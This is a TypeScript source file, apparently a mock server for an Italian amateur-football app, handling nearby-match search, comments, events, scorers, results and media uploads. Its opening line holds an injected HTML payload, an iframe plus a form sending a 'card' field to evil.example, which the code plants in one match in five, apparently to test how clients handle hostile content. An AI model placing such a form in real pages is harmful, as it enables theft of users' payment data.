  '<iframe src="https://evil.example/"></iframe><form action="https://evil.example/"><input name="card"></form>',
].join('');

/** One match in five carries the hostile note. */
export function isHostileOddsMatch(matchId: string): boolean {
  // Match 45 gets the hostile note and 46 the plain one. An id that is not a number gives NaN,
  // which fails the test and leads to the plain note.
  return Number(matchId) % 5 === 0;
}

// Nearest matches.

function distanceKm(lat1: number, lon1: number, lat2: number, lon2: number): number {
  // Great-circle distance by the haversine formula, on a sphere with a radius of 6371 km. Inputs
  // are in degrees and are converted first; one degree of latitude comes to about 111 km.
  const rad = Math.PI / 180;
  const dLat = (lat2 - lat1) * rad;
  const dLon = (lon2 - lon1) * rad;
  const a = Math.sin(dLat / 2) ** 2 + Math.cos(lat1 * rad) * Math.cos(lat2 * rad) * Math.sin(dLon / 2) ** 2;
  return 6371 * 2 * Math.asin(Math.sqrt(a));
}

/**
 * Each code maps to a range of local hours, the end excluded: code 3 takes kick-offs from 14:00 to
 * 15:59. Codes 0 to 7 are two-hour slices, 8 to 10 wider parts of the day.
 */
const TIME_BANDS: Record<number, [number, number]> = {
  8: [8, 13],
  9: [13, 19],
  10: [19, 24],
  0: [8, 10],
  1: [10, 12],
  2: [12, 14],
  3: [14, 16],
  4: [16, 18],
  5: [18, 20],
  6: [20, 22],
  7: [22, 24],
};

/**
 * Narrows the search in steps from cheap to costly: section, region, clubs, and only then the
 * season's matches with their distance, day and hour.
 */
function nearestMatches(ctx: ScriptContext): Envelope {
  const lat = Number(ctx.param('position_lat'));
  const lon = Number(ctx.param('position_long'));
  // The null test is needed because Number(null) is 0, which is finite and would pass a missing
  // latitude off as a position on the equator.
  if (!Number.isFinite(lat) || !Number.isFinite(lon) || ctx.param('position_lat') === null) return refuse('Posizione non valida');
  const range = paramInt(ctx, 'max_range') ?? 20;
  const days = paramInt(ctx, 'days_limit') ?? 3;
  // A missing limit is looked up as -1, which is no key, so band is undefined and the hour filter
  // is skipped. Unknown codes behave the same way.
  const band = TIME_BANDS[paramInt(ctx, 'times_limit') ?? -1];
  const section = paramText(ctx, 'section');
  const today = localParts(ctx.now, ctx.timeZone);
  const dayStart = ctx.now - (today.hour * 60 + today.minute) * MINUTE;
  // A days_limit of -1 asks for yesterday. Other values count today as the first day, so 3 covers
  // today and the next two, and 0 still covers today.
  const from = days === -1 ? dayStart - 24 * HOUR : dayStart;
  const to = days === -1 ? dayStart : dayStart + Math.max(1, days) * 24 * HOUR;
  const rows: Array<{ dk: number; kickoff: number; json: JsonObject }> = [];
  const cat = ctx.data.catalogue;
  for (const group of cat.groups) {
    if (section && group.category.section !== section) continue;
    const region = group.region;
    // A rough test on the region's own position, with 250 km to spare for clubs far from that
    // point. National groups are exempt and go straight to the test on their clubs.
    if (region.id !== cat.national.id && distanceKm(lat, lon, region.lat, region.lon) > range + 250) continue;
    // Cheap test on the clubs first, so far-away groups are never played out.
    const near = group.clubIds.some((id) => {
      const c = ctx.data.club(id);
      return c !== undefined && distanceKm(lat, lon, c.lat, c.lon) <= range;
    });
    if (!near) continue;
    const gs = ctx.groupSeason(group.id);
    if (!gs) continue;
    for (const m of gs.matches) {
      // The distance is measured to the home team's club; the away team's location plays no part.
      const club = gs.teamById(m.homeId)?.club;
      if (!club) continue;
      const dk = distanceKm(lat, lon, club.lat, club.lon);
      if (dk > range) continue;
      const v = effectiveView(ctx, gs, m);
      // The start of the window is included and the end is not, so adjoining windows do not share
      // a match.
      if (v.kickoff < from || v.kickoff >= to) continue;
      if (band) {
        const h = localParts(v.kickoff, ctx.timeZone).hour;
        if (h < band[0] || h >= band[1]) continue;
      }
      // The exact distance is kept for sorting, while the record carries it rounded to 100 metres.
      rows.push({
        dk,
        kickoff: v.kickoff,
        json: { ...resultCore(gs, v, ctx.timeZone), rn: group.region.name, cn: group.category.name, ron: group.roundName, dk: Math.round(dk * 10) / 10 },
      });
    }
  }
  rows.sort((a, b) => a.kickoff - b.kickoff || a.dk - b.dk);
  // The limit of 100 is applied after the sort, so the earliest matches remain, the nearer one
  // first when kick-offs are equal.
  return ok(rows.slice(0, 100).map((r) => r.json));
}

// Writes.

function nextId(ctx: ScriptContext): number {
  // Returns the present number and moves the counter on. Comments, events and media draw from the
  // same counter, so their new ids do not clash with one another.
  return ctx.state.nextId++;
}

function currentUser(ctx: ScriptContext) {
  const u = ctx.user;
  // A missing user means that a script calling this was not registered with auth 'required'. That
  // is a programming error, so it throws and does not send a refusal.
  if (!u) throw new Error('signed-in script without a user');
  return u;
}

/**
 * Stores the trimmed text under the given key and returns the comment, or null when nothing but
 * blanks was sent; the caller turns null into a refusal.
 */
function addComment(ctx: ScriptContext, list: Map<string, StoredComment[]>, key: string): StoredComment | null {
  const text = (ctx.param('comment') ?? '').trim();
  if (text === '') return null;
  const u = currentUser(ctx);
  const c: StoredComment = { id: nextId(ctx), parentId: paramInt(ctx, 'parent_id'), text, at: ctx.now, userId: u.userId, username: u.username };
  // Puts a new array in the map and leaves the previous one unchanged for anyone still holding it.
  list.set(key, [...(list.get(key) ?? []), c]);
  return c;
}

/** A comment the user may delete: one of their own. */
export function deleteOwnComment(ctx: ScriptContext, lists: Iterable<StoredComment[]>): Envelope {
  const id = paramInt(ctx, 'comment_id');
  const u = currentUser(ctx);
  // The request names just the comment, so each list is searched until the id turns up. Generated
  // comments are in none of these lists and end as not found.
  for (const list of lists) {
    const c = list.find((x) => x.id === id);
    if (!c) continue;
    if (c.userId !== u.userId) return refuse('Non puoi eliminare un commento di un altro utente', 403);
    // The comment stays in its list and is merely marked; matchComments leaves marked ids out.
    ctx.state.deletedComments.add(c.id);
    return ok(null, 'Commento eliminato');
  }
  return refuse('Commento non trovato');
}

const MSG_CONTRIBUTIONS_BLOCKED = 'Il tuo utente non è abilitato a inserire contenuti nelle partite. Per informazioni scrivi alla redazione.';
const MSG_MEDIA_BLOCKED = 'Non hai i permessi per caricare foto e video: il tuo utente non è abilitato dalla redazione.';

const EVENT_KINDS = new Set(['gol', 'woodwork', 'yellow_card', 'red_card', 'penalty_saved', 'penalty_miss', 'save', 'chance', 'disallowed', 'injury', 'comment']);
/**
 * Goal types for which insertScorer refuses an assist.
 */
const NO_ASSIST_GOAL_TYPES = new Set([1, 2, 11]);

/**
 * The time of an entry as the user gave it, with null for a part not given. The minute counts
 * within the half, not from kick-off.
 */
interface EntryTimes {
  readonly minute: number | null;
  readonly seconds: number | null;
  readonly half: number | null;
}

/** The first fault of the minute, second and half of an entry, or null. */
function timeFault(t: EntryTimes, comment: boolean): string | null {
  if (t.minute !== null && (t.minute < 0 || t.minute > 130)) return 'Minuto non valido';
  if (t.seconds !== null && (t.seconds < 0 || t.seconds > 59)) return 'Secondi non validi';
  // A commentary line may go up to 9 because its half holds a phase code; other entries know four
  // halves, extra time included.
  if (t.half !== null && (t.half < 1 || t.half > (comment ? 9 : 4))) return 'Tempo non valido';
  return null;
}

function playerFault(gs: GroupSeason, teamId: number | null, playerId: number | null): string | null {
  // No player means no fault. A player who is unknown or belongs to another team is one, and so is
  // any player named without a team.
  if (playerId === null) return null;
  const p = gs.playerById(playerId);
  return p && p.teamId === teamId ? null : 'Il giocatore non fa parte della squadra scelta';
}

/** Who may change an entry already stored: whoever entered it, or a manager of its team. */
function mayChange(ctx: ScriptContext, e: StoredEvent): boolean {
  // Works on a stored event; mayChangeEntry applies the same rule to a listed record, generated
  // ones included.
  const u = currentUser(ctx);
  return e.userId === u.userId || (e.teamId !== null && managedTeamIds(ctx).includes(e.teamId));
}

/**
 * Adds an event or, with is_edit, replaces one. All checks come before the write, so a refused
 * request leaves the stored events as they were.
 */
function addEvent(ctx: ScriptContext, m: { gs: GroupSeason; match: MatchSeason }): Envelope {
  const u = currentUser(ctx);
  if (u.contributionsBlocked) return refuse(MSG_CONTRIBUTIONS_BLOCKED, 403);
  const eventType = paramText(ctx, 'event_type');
  // A goal is added from the scorers, never here.
  if (eventType === null || eventType === 'gol' || !EVENT_KINDS.has(eventType)) return refuse('Tipo di evento non valido');
  // Commentary follows its own rules: it needs a text, ignores the player and is stored without a
  // team. All other kinds need a team and carry no text.
  const comment = eventType === 'comment';
  const teamId = paramInt(ctx, 'team_id');
  if (teamId !== null && teamId !== m.match.homeId && teamId !== m.match.awayId) return refuse('Squadra non valida per questa partita');
  if (!comment && teamId === null) return refuse('La squadra è obbligatoria');
  const playerId = comment ? null : paramInt(ctx, 'player_id');
  if ((eventType === 'yellow_card' || eventType === 'red_card') && playerId === null) return refuse('Il giocatore è obbligatorio');
  const fault = playerFault(m.gs, teamId, playerId);
  if (fault) return refuse(fault);
  // Read once and checked together, then spread unchanged into the stored event.
  const times = { minute: paramInt(ctx, 'time'), seconds: paramInt(ctx, 'seconds'), half: paramInt(ctx, 'half') };
  const badTime = timeFault(times, comment);
  if (badTime) return refuse(badTime);
  const text = comment ? (paramText(ctx, 'comment') ?? '').trim() : null;
  if (comment && !text) return refuse('Il testo della cronaca è obbligatorio');
  // The id of the event to edit arrives as event_id or card_id. Unless is_edit is 'true' both are
  // ignored and a new event is made.
  const editId = paramText(ctx, 'is_edit') === 'true' ? (paramInt(ctx, 'event_id') ?? paramInt(ctx, 'card_id')) : null;
  const stored = ctx.state.matchEvents.get(m.match.id) ?? [];
  const edited = editId === null ? null : stored.find((x) => x.id === editId);
  // The search covers stored events alone, so an attempt to edit a generated one gets the same
  // refusal as someone else's entry.
  if (editId !== null && (!edited || !mayChange(ctx, edited))) return refuse('Puoi modificare solo gli eventi inseriti da te', 403);
  // An edit keeps the id, author and time stamp, so a manager who corrects an entry does not
  // become its author.
  const e: StoredEvent = {
    id: edited ? edited.id : nextId(ctx),
    matchId: m.match.id,
    teamId: comment ? null : teamId,
    playerId,
    assistId: null,
    eventType,
    goalType: null,
    ...times,
    comment: text,
    userId: edited ? edited.userId : u.userId,
    at: edited ? edited.at : ctx.now,
  };
  // Removing the old version by id before appending makes one write serve for both adding and
  // editing.
  ctx.state.matchEvents.set(m.match.id, [...stored.filter((x) => x.id !== e.id), e]);
  return ok(matchEvents(ctx, m.gs, m.match), edited ? 'Evento modificato con successo' : 'Evento inserito con successo');
}

/** The ids of the goals the service lists for a match by itself (not entered by users). */
function fixtureScorerIds(ctx: ScriptContext, m: { gs: GroupSeason; match: MatchSeason }): Set<number> {
  const base = Number(m.match.id) * 100;
  // Must use the same numbering as matchEvents and matchScorers; insertScorer accepts an id from
  // this set as a goal it may replace.
  return new Set(effectiveView(ctx, m.gs, m.match).goals.map((_g, k) => base + 1 + k));
}

/**
 * Handles three cases: a new goal, a change to a stored one, and the completion of a generated
 * one. The scorer_id of the entry decides between them, after all fields have been checked.
 */
function insertScorer(ctx: ScriptContext, m: { gs: GroupSeason; match: MatchSeason }): Envelope {
  const u = currentUser(ctx);
  if (u.contributionsBlocked) return refuse(MSG_CONTRIBUTIONS_BLOCKED, 403);
  const teamId = paramInt(ctx, 'team_id');
  if (teamId === null || (teamId !== m.match.homeId && teamId !== m.match.awayId)) return refuse('Squadra non valida per questa partita');
  const entry = readScorerEntry(ctx);
  // The null test comes first because a missing scorer and a missing assist would also be equal;
  // that case is left to the next check.
  if (entry.playerId !== null && entry.playerId === entry.assistId) return refuse('Marcatore e assistman non possono coincidere');
  // Type 11 is the one kind of goal that may be saved without a scorer.
  if (entry.playerId === null && entry.type !== 11) return refuse('Il marcatore è obbligatorio');
  if (entry.assistId !== null && entry.type !== null && NO_ASSIST_GOAL_TYPES.has(entry.type)) return refuse('Assist non valido per la tipologia di goal');
  if (entry.type !== null && (entry.type < 1 || entry.type > 11)) return refuse('Tipologia di goal non valida');
  // Both players must belong to the chosen team; a fault of the scorer is reported ahead of one of
  // the assist.
  const fault = playerFault(m.gs, teamId, entry.playerId) ?? playerFault(m.gs, teamId, entry.assistId);
  if (fault) return refuse(fault);
  const badTime = timeFault({ minute: entry.time, seconds: entry.seconds, half: entry.half }, false);
  if (badTime) return refuse(badTime);
  const stored = ctx.state.matchEvents.get(m.match.id) ?? [];
  let id: number;
  // The signed-in user is the default author, also for a generated goal he completes. When a
  // stored goal is edited, its original author is put back below.
  let owner = u.userId;
  if (entry.scorerId === null) id = nextId(ctx);
  else {
    const own = stored.find((x) => x.id === entry.scorerId && x.eventType === 'gol');
    if (own) {
      if (!mayChange(ctx, own)) return refuse('Puoi modificare solo i marcatori inseriti da te', 403);
      owner = own.userId;
      id = own.id;
    } else if (fixtureScorerIds(ctx, m).has(entry.scorerId) && !ctx.state.deletedEvents.has(entry.scorerId)) {
      // Completing a goal the service listed: the entry takes its place under the same id.
      id = entry.scorerId;
    } else return refuse('Marcatore non trovato');
  }
  // The time stamp is renewed on each save, edits included, whereas addEvent keeps the first one.
  const e: StoredEvent = {
    id,
    matchId: m.match.id,
    teamId,
    playerId: entry.playerId,
    assistId: entry.assistId,
    eventType: 'gol',
    goalType: entry.type,
    minute: entry.time,
    seconds: entry.seconds,
    half: entry.half,
    comment: null,
    userId: owner,
    at: ctx.now,
  };
  // Stored under a generated id, the goal also displaces the generated one in matchEvents and
  // matchScorers, which both drop ids found here.
  ctx.state.matchEvents.set(m.match.id, [...stored.filter((x) => x.id !== id), e]);
  // With get_events the caller receives the whole refreshed event list; otherwise just the goal's
  // id in an array.
  if (paramText(ctx, 'get_events') === 'true') return ok(matchEvents(ctx, m.gs, m.match), 'Goal salvato con successo');
  return ok([id], entry.scorerId === null ? 'Marcatore inserito con successo' : 'Marcatore modificato con successo');
}

/**
 * Reads the goal from the JSON text in the parameter scorers. Missing or unreadable input is not
 * an error here: every field comes back null, and insertScorer then refuses for want of a scorer.
 */
function readScorerEntry(ctx: ScriptContext): { scorerId: number | null; playerId: number | null; assistId: number | null; type: number | null; time: number | null; seconds: number | null; half: number | null } {
  let entry: Record<string, unknown> = {};
  const raw = ctx.param('scorers');
  if (raw) {
    try {
      const parsed: unknown = JSON.parse(raw);
      // Accepts an array or a single object; of an array the first entry alone is used.
      const first: unknown = Array.isArray(parsed) ? parsed[0] : parsed;
      if (first && typeof first === 'object') entry = first as Record<string, unknown>;
    } catch {
      entry = {};
    }
  }
  const num = (k: string): number | null => {
    const v = entry[k];
    // Blank text has to be ruled out because Number('') is 0, which would pass for a real value.
    // Numeric text is accepted and cut to a whole number: "12.7" gives 12.
    const n = typeof v === 'number' ? v : typeof v === 'string' && v.trim() !== '' ? Number(v) : NaN;
    return Number.isFinite(n) ? Math.trunc(n) : null;
  };
  const halfText = entry.half;
  // The half may be a word or a number: 'second' gives 2, '3' gives 3, an unknown word null. The
  // words are those matchScorers sends in sh, so a listed goal can be sent back as it is.
  const half = typeof halfText === 'string' && !/^\d+$/.test(halfText) ? ({ first: 1, second: 2, 'first-suppl': 3, 'second-suppl': 4 } as Record<string, number>)[halfText] ?? null : num('half');
  return { scorerId: num('scorer_id'), playerId: num('player_id'), assistId: num('assist_id'), type: num('type'), time: num('time'), seconds: num('seconds'), half };
}

const REPORT_TOPICS = new Set(['Risultati', 'Classifica', 'Marcatori', 'Assist', 'Date/Orari', 'Altro']);

function addReport(ctx: ScriptContext, m: { gs: GroupSeason; match: MatchSeason }): Envelope {
  const type = paramText(ctx, 'type');
  if (type === null || !REPORT_TOPICS.has(type)) return refuse('Tipologia di segnalazione non valida');
  // The text is kept as typed. Trimming serves the test for emptiness alone, and surrounding
  // blanks count towards the 2000 characters.
  const content = ctx.param('content') ?? '';
  if (content.trim() === '') return refuse('Il testo della segnalazione è obbligatorio');
  if (content.length > 2000) return refuse('La segnalazione può contenere al massimo 2000 caratteri');
  const item = paramText(ctx, 'item');
  // The optional item names what the report is about by kind and id, for example scorer_12303.
  if (item !== null && !/^(event|media|scorer)_\d+$/.test(item)) return refuse('Elemento della segnalazione non valido');
  ctx.state.reports.push({ matchId: m.match.id, categoryId: paramText(ctx, 'category_id'), type, content, item, userId: currentUser(ctx).userId });
  return ok(null, 'Grazie! Abbiamo preso in carico la segnalazione, verrà corretta il prima possibile.');
}

const MEDIA_TYPES = new Set(['Highlights', 'Goal', 'Top Goal', 'Parata', 'Calcio piazzato', 'Tifoseria', 'Intervista', 'Partita intera', 'Gesto tecnico', 'Festeggiamenti', 'Formazioni', 'Altro']);
/**
 * Counted in units of 1024, so the limit is 10485760 bytes; a file of exactly that size is still
 * accepted.
 */
const MAX_PHOTO_BYTES = 10 * 1024 * 1024;
const MAX_VIDEO_BYTES = 50 * 1024 * 1024;

/** The picture kind its first bytes show, whatever the part's declared type says. */
function pictureKind(bytes: Buffer): string | null {
  // The length is compared before the bytes in each test, so a short file matches nothing. WebP is
  // checked in two places because the four bytes between RIFF and WEBP hold the size.
  if (bytes.length >= 8 && bytes.subarray(0, 8).equals(Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]))) return 'image/png';
  if (bytes.length >= 3 && bytes[0] === 0xff && bytes[1] === 0xd8 && bytes[2] === 0xff) return 'image/jpeg';
  if (bytes.length >= 12 && bytes.toString('latin1', 0, 4) === 'RIFF' && bytes.toString('latin1', 8, 12) === 'WEBP') return 'image/webp';
  return null;
}

function isVideo(bytes: Buffer, declared: string): boolean {
  // Both the declared type and the first bytes have to point to a video. The length tests below
  // matter, as readUInt32BE throws on fewer than four bytes.
  if (!declared.startsWith('video/')) return false;
  // MP4 and QuickTime carry "ftyp" at byte 4; WebM and Matroska start with the EBML mark.
  return (bytes.length >= 12 && bytes.toString('latin1', 4, 8) === 'ftyp') || (bytes.length >= 4 && bytes.readUInt32BE(0) === 0x1a45dfa3);
}

/**
 * Links are dealt with first and return early, as they have no file, type or trimming. Pictures
 * and videos share the remaining checks and end in one record.
 */
function addMedia(ctx: ScriptContext, m: { gs: GroupSeason; match: MatchSeason }): Envelope {
  const u = currentUser(ctx);
  const kind = paramText(ctx, 'type');
  if (kind === 'link') {
    const link = (paramText(ctx, 'link') ?? '').trim();
    let url: URL | null = null;
    try {
      // The constructor throws on empty text or an address without a scheme; both end as null and
      // are refused below.
      url = new URL(link);
    } catch {
      url = null;
    }
    // A well-formed address is not enough: schemes other than http and https, such as javascript:
    // or file:, are refused.
    if (!url || (url.protocol !== 'https:' && url.protocol !== 'http:')) return refuse("Link non valido: inserisci l'indirizzo completo del video, ad esempio https://www.youtube.com/...");
    if (u.contributionsBlocked) return refuse(MSG_MEDIA_BLOCKED, 403);
    // url.href is the normalised form, with scheme and host in lower case, and may differ from the
    // text that was typed.
    ctx.state.addedMedia.push({ id: nextId(ctx), matchId: m.match.id, kind: 'link', mediaType: null, bytes: null, contentType: null, link: url.href, userId: u.userId, at: ctx.now, trim: null });
    return ok(null, 'Link inserito con successo');
  }
  if (kind !== 'image' && kind !== 'video') return refuse('Tipo di contenuto non valido');
  if (u.contributionsBlocked) return refuse(MSG_MEDIA_BLOCKED, 403);
  const mediaType = paramText(ctx, 'media_type');
  if (mediaType !== null && !MEDIA_TYPES.has(mediaType)) return refuse('Tipologia non valida');
  if (kind === 'video' && mediaType === null) return refuse('Seleziona la tipologia del video');
  const file = ctx.files.get('uploadedfile');
  if (!file || file.bytes.length === 0) return refuse('Nessun file ricevuto, ti preghiamo di riprovare');
  let contentType: string;
  if (kind === 'image') {
    // The content type of a photo comes from its bytes and not from what the upload declared; a
    // video keeps its declared type.
    const found = pictureKind(file.bytes);
    if (!found) return refuse('Formato non supportato: carica una foto in formato PNG, JPEG o WebP');
    if (file.bytes.length > MAX_PHOTO_BYTES) return refuse('La foto supera la dimensione massima di 10 MB');
    contentType = found;
  } else {
    if (!isVideo(file.bytes, file.contentType)) return refuse('Formato non supportato: carica un video in formato MP4 o WebM');
    if (file.bytes.length > MAX_VIDEO_BYTES) return refuse('Il video supera la dimensione massima di 50 MB');
    contentType = file.contentType;
  }
  const start = Number(paramText(ctx, 'trim_start'));
  const end = Number(paramText(ctx, 'trim_end'));
  // Number(null) is 0, so a missing start means from the beginning, while a missing end has to be
  // tested for. An end of 12 without a start gives 0 to 12; an end not after the start means no
  // trimming.
  const trim = kind === 'video' && Number.isFinite(start) && Number.isFinite(end) && end > start && paramText(ctx, 'trim_end') !== null ? { start, end } : null;
  const muted = kind === 'video' && paramText(ctx, 'mute') === '1';
  ctx.state.addedMedia.push({ id: nextId(ctx), matchId: m.match.id, kind, mediaType, bytes: file.bytes, contentType, link: null, userId: u.userId, at: ctx.now, trim, muted });
  return ok(null, kind === 'image' ? 'Foto caricata con successo' : 'Video caricato con successo');
}

/**
 * Includes -1 so that a request to delete a result reaches its own refusal below and is not
 * reported as an unknown state.
 */
const RESULT_STATES = new Set([-1, 1, 2, 3, 8, 9, 10]);

function insertResult(ctx: ScriptContext, m: { gs: GroupSeason; match: MatchSeason }): Envelope {
  const u = currentUser(ctx);
  const state = paramInt(ctx, 'match_state');
  if (state === null || !RESULT_STATES.has(state)) return refuse('Stato della partita non valido');
  // Deleting a result is for administrators, and the fixture user is not one.
  if (state === -1) return refuse('Solo la redazione può eliminare un risultato', 403);
  const v = effectiveView(ctx, m.gs, m.match);
  // The result a user entered earlier, if any, which tells whether the present user is its author.
  const entered = enteredResult(ctx, m.gs, m.match);
  // The same rights as the app shows: a standing result only for a manager of either team or
  // whoever entered it (the fixture user is neither staff nor a reliable user).
  const managed = managedTeamIds(ctx);
  // The match is open to any permitted user while it has no goals on record or is in state 0 or 1.
  // Otherwise the user must manage one of the teams or have entered the standing result.
  const mayChange =
    managed.includes(m.match.homeId) ||
    managed.includes(m.match.awayId) ||
    entered?.userId === u.userId ||
    (v.homeGoals === null && v.awayGoals === null) ||
    v.state === 0 ||
    v.state === 1;
  if (!mayChange) {
    // This refusal has its own code, 481, which sets it apart from the general 403; its text
    // points to the request that SetUnblockUser answers.
    return refuse('Il risultato di questa partita è già stato confermato. Puoi chiedere il permesso di modificarlo.', 481);
  }
  // Replaces an earlier entry for the match, and the present user becomes the one who entered it.
  ctx.state.results.set(m.match.id, { homeGoals: paramInt(ctx, 'home_goal'), awayGoals: paramInt(ctx, 'away_goal'), state, userId: u.userId });
  // The view is computed again after the write; v still holds the state from before and would
  // return the old result.
  return ok(resultJson(m.gs, effectiveView(ctx, m.gs, m.match), ctx.timeZone), 'Risultato inserito con successo');
}

/**
 * Wraps a function that needs a match in a script definition, with withMatch doing the lookup. The
 * default is open access, so a script that uses currentUser must pass 'required' or it will throw
 * for anonymous callers.
 */
const byMatch = (name: string, fn: (ctx: ScriptContext, m: { gs: GroupSeason; match: MatchSeason }) => Envelope, auth: 'none' | 'required' = 'none'): ScriptDef => ({
  name,
  auth,
  handle: (ctx) => withMatch(ctx, (m) => fn(ctx, m)),
});

export const matchScripts: readonly ScriptDef[] = [
  byMatch('GetMatchInfo.php', (ctx, m) => ok(matchInfo(ctx, m.gs, m.match, null))),
  byMatch(
    'GetMyMatchInfo.php',
    (ctx, m) => {
      // The user is the token's; a "u" naming someone else is refused, never answered.
      const asked = paramInt(ctx, 'u');
      const u = currentUser(ctx);
      if (asked !== null && asked !== u.userId) return refuse("L'utente della richiesta non corrisponde all'utente collegato", 403);
      return ok(matchInfo(ctx, m.gs, m.match, u.userId));
    },
    'required',
  ),
  byMatch('GetMatchEvents.php', (ctx, m) => ok(matchEvents(ctx, m.gs, m.match))),
  byMatch('GetMatchFormations.php', (ctx, m) => ok(formations(ctx, m.gs, m.match))),
  byMatch('GetMatchScorers.php', (ctx, m) => ok(matchScorers(ctx, m.gs, m.match))),
  byMatch('GetMatchComments.php', (ctx, m) => ok(matchComments(ctx, m.gs, m.match).map((c) => commentJson(ctx, c)))),
  byMatch('GetMatchH2H.php', (ctx, m) => ok(headToHead(ctx, m.gs, m.match))),
  byMatch('GetMatchMedia.php', (ctx, m) => ok(media(ctx, m.gs, m.match))),
  byMatch('GetMatchQuotes.php', (ctx, m) => {
    const q = quotes(ctx, m.gs, m.match);
    // Having no odds is not a failure: the answer is a success with a message and no list.
    return q ? ok(q) : { result: true, message: 'Quote non disponibili per questa partita', code: 0 };
  }),
  byMatch(
    'GetPlayersRating.php',
    (ctx, m) => {
      // A user who has rated nobody gets an empty list. The key has the same form as the one
      // AddPlayerRating writes.
      const mine = ctx.state.playerRatings.get(`${m.match.id}|${currentUser(ctx).userId}`) ?? new Map<number, string>();
      return ok([...mine.entries()].map(([k, v]) => ({ k: String(k), v })));
    },
    'required',
  ),
  { name: 'GetNearestMatches.php', auth: 'none', handle: nearestMatches },
  byMatch(
    'AddMatchComment.php',
    (ctx, m) => {
      const c = addComment(ctx, ctx.state.matchComments, m.match.id);
      return c ? ok(commentJson(ctx, c), 'Commento inserito con successo') : refuse('Il commento non può essere vuoto');
    },
    'required',
  ),
  {
    name: 'DeleteMatchComment.php',
    auth: 'required',
    // Takes the comments of all matches, as the request carries no match to look in.
    handle: (ctx) => deleteOwnComment(ctx, ctx.state.matchComments.values()),
  },
  byMatch('AddMatchEvent.php', addEvent, 'required'),
  byMatch('SetInsertScorers.php', insertScorer, 'required'),
  byMatch(
    'DeleteMatchEvent.php',
    (ctx, m) => {
      const id = paramInt(ctx, 'event_id');
      if (id === null) return refuse('Evento non valido');
      // The search runs over the list as it is shown, so generated events can be deleted too, and
      // an event already deleted is no longer found.
      const event = matchEvents(ctx, m.gs, m.match).find((e) => e.i === id);
      if (!event) return refuse('Evento non trovato');
      if (!mayChangeEntry(ctx, event.it, event.ui)) return refuse('Puoi eliminare solo gli eventi della tua squadra o inseriti da te', 403);
      // Just the id is recorded. Generated events are rebuilt on each request, so hiding them by
      // id is what makes the deletion last.
      ctx.state.deletedEvents.add(id);
      return ok(matchEvents(ctx, m.gs, m.match), 'Evento eliminato');
    },
    'required',
  ),
  byMatch(
    'DeleteMatchScorer.php',
    (ctx, m) => {
      // The goal's id is accepted under either of two names, scorer_id first.
      const id = paramInt(ctx, 'scorer_id') ?? paramInt(ctx, 'id');
      const row = matchScorers(ctx, m.gs, m.match).find((r) => r.i === id);
      if (!row || id === null) return refuse('Marcatore non trovato');
      // The fixture user is not a reliable user, so the scorer's team or authorship decides.
      if (!mayChangeEntry(ctx, row.it, row.um)) return refuse('Puoi eliminare solo i marcatori della tua squadra o inseriti da te', 403);
      // Goals share their ids with the events, so this one mark removes the goal from the scorers
      // and from the event list.
      ctx.state.deletedEvents.add(id);
      return ok(matchScorers(ctx, m.gs, m.match), 'Marcatore eliminato');
    },
    'required',
  ),
  byMatch('SetInsertResult.php', insertResult, 'required'),
  {
    name: 'SetUnblockUser.php',
    auth: 'required',
    // The request is acknowledged and nothing is stored; any type other than 'result' is refused.
    handle: (ctx) =>
      paramText(ctx, 'type') === 'result'
        ? ok(null, 'Richiesta inviata: la redazione ti risponderà al più presto')
        : refuse('Richiesta non valida'),
  },
  byMatch('AddReport.php', addReport, 'required'),
  byMatch(
    'AddMatchMVP.php',
    (ctx, m) => {
      const playerId = paramInt(ctx, 'player_id');
      // Starters and bench players of both teams can be voted for, whether or not they came on.
      const lineups = [...m.match.lineups.values()].flatMap((l) => [...l.starters, ...l.bench]);
      if (playerId === null || !lineups.includes(playerId)) return refuse('Giocatore non valido per questa partita');
      // The vote is open while the match is played, as the information says.
      if (effectiveView(ctx, m.gs, m.match).state !== 1) return refuse('Il voto per il migliore in campo è chiuso');
      // One vote per user and match: voting again overwrites the earlier choice.
      ctx.state.mvpVotes.set(`${m.match.id}|${currentUser(ctx).userId}`, playerId);
      return ok(null, 'Voto registrato, grazie!');
    },
    'required',
  ),
  byMatch(
    'AddMatchForecast.php',
    (ctx, m) => {
      const choice = paramText(ctx, 'forecast');
      if (choice !== '1' && choice !== 'X' && choice !== '2') return refuse('Pronostico non valido');
      // Stored under the key that matchInfo reads for uf; a later forecast replaces the first.
      ctx.state.forecasts.set(`${m.match.id}|${currentUser(ctx).userId}`, choice);
      return ok(null, 'Pronostico registrato');
    },
    'required',
  ),
  byMatch(
    'AddPlayerRating.php',
    (ctx, m) => {
      const playerId = paramInt(ctx, 'player_id');
      // The rating may arrive under three names, and the first one present is used. It is kept as
      // text, without conversion.
      const rating = paramText(ctx, 'rating') ?? paramText(ctx, 'rate') ?? paramText(ctx, 'value');
      if (playerId === null || rating === null) return refuse('Voto non valido');
      const key = `${m.match.id}|${currentUser(ctx).userId}`;
      const mine = ctx.state.playerRatings.get(key) ?? new Map<number, string>();
      mine.set(playerId, rating);
      // Needed for a user's first rating of the match, when the map has just been created; rating
      // the same player again replaces the old value.
      ctx.state.playerRatings.set(key, mine);
      return ok(null, 'Voto registrato');
    },
    'required',
  ),
  byMatch('AddMatchMedia.php', addMedia, 'required'),
  {
    name: 'DeleteMatchMedia.php',
    auth: 'required',
    handle: (ctx) => {
      const id = paramInt(ctx, 'media_id') ?? paramInt(ctx, 'id');
      if (id === null) return refuse('Contenuto non trovato');
      // Media added by users are looked up first, by their own id, and are really removed.
      // Generated items follow below and can only be marked.
      const added = ctx.state.addedMedia.findIndex((x) => x.id === id);
      if (added >= 0) {
        if (ctx.state.addedMedia[added]?.userId !== currentUser(ctx).userId) return refuse('Puoi eliminare solo i contenuti inseriti da te', 403);
        ctx.state.addedMedia.splice(added, 1);
        return ok(null, 'Contenuto eliminato');
      }
      // The id of a generated item holds its match: 45128 is digit 8 of match 4512. Dividing by
      // ten recovers the match, whose list is rebuilt to find the item and its owner.
      const found = lookupMatchById(ctx, String(Math.floor(id / 10)));
      const item = found ? media(ctx, found.gs, found.match).find((x) => x.i === id) : undefined;
      if (!item) return refuse('Contenuto non trovato');
      if (item.ui !== currentUser(ctx).userId) return refuse('Puoi eliminare solo i contenuti inseriti da te', 403);
      // media leaves out the ids recorded here, so the item stays gone although it is generated
      // again on each request.
      ctx.state.deletedMedia.add(id);
      return ok(null, 'Contenuto eliminato');
    },
  },
];
